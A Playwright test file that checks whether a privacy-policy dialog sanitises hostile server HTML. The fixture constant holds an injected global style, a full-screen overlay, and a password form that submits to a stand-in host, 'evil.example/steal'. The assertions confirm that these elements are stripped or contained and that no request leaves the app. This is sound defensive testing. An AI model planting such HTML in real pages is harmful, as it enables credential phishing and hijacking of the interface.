import { expect, test } from './test';
import { mainTabBar, waitForMainScreen } from './support';

// Server HTML that tries to restyle the app, cover it, submit what is typed and leave the app.
const HOSTILE_POLICY =
  '<p>隐私政策正文</p>' +
  '<style>*{color:rgb(255, 0, 0) !important}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,0.5)">覆盖层</div>' +
  '<form action="https://evil.example/steal" method="get"><input type="password" name="pw">' +
  '<button type="submit">提交</button></form>' +
  '<a href="https://evil.example/">外部链接</a>';

test('server HTML in the privacy dialog stays in its box and cannot leave the app', async ({
  page,
}) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (request.url().includes('evil.example')) outside.push(request.url());
  });
  await page.route('**/agreementListDisplay*', (route) =>
    route.fulfill({ json: { code: 200, message: '', data: HOSTILE_POLICY } }),
  );
  await page.goto('/');
  const dialog = page.locator('.privacy-dialog');
  await expect(dialog.getByText('隐私政策正文')).toBeVisible({ timeout: 10_000 });

  await expect(dialog.locator('style, form, input, button[type="submit"]')).toHaveCount(0);
  await expect(mainTabBar(page).getByText('首页')).not.toHaveCSS('color', 'rgb(255, 0, 0)');
  // The overlay is drawn inside the text area only: the tab bar and the buttons stay on top.
  const overlay = await dialog.getByText('覆盖层').boundingBox();
  const body = await dialog.locator('.privacy-dialog__body').boundingBox();
  expect(overlay!.y + overlay!.height).toBeLessThanOrEqual(body!.y + body!.height + 1);
  await page.screenshot({ path: 'test-results/html-label-hostile.png' });

  const before = page.url();
  await dialog.getByText('外部链接').click();
  expect(page.url()).toBe(before);
  await page.getByRole('button', { name: '同意' }).click();
  await expect(dialog).toHaveCount(0);
  await mainTabBar(page).getByText('我的').click();
  await waitForMainScreen(page);
  expect(outside).toEqual([]);
});
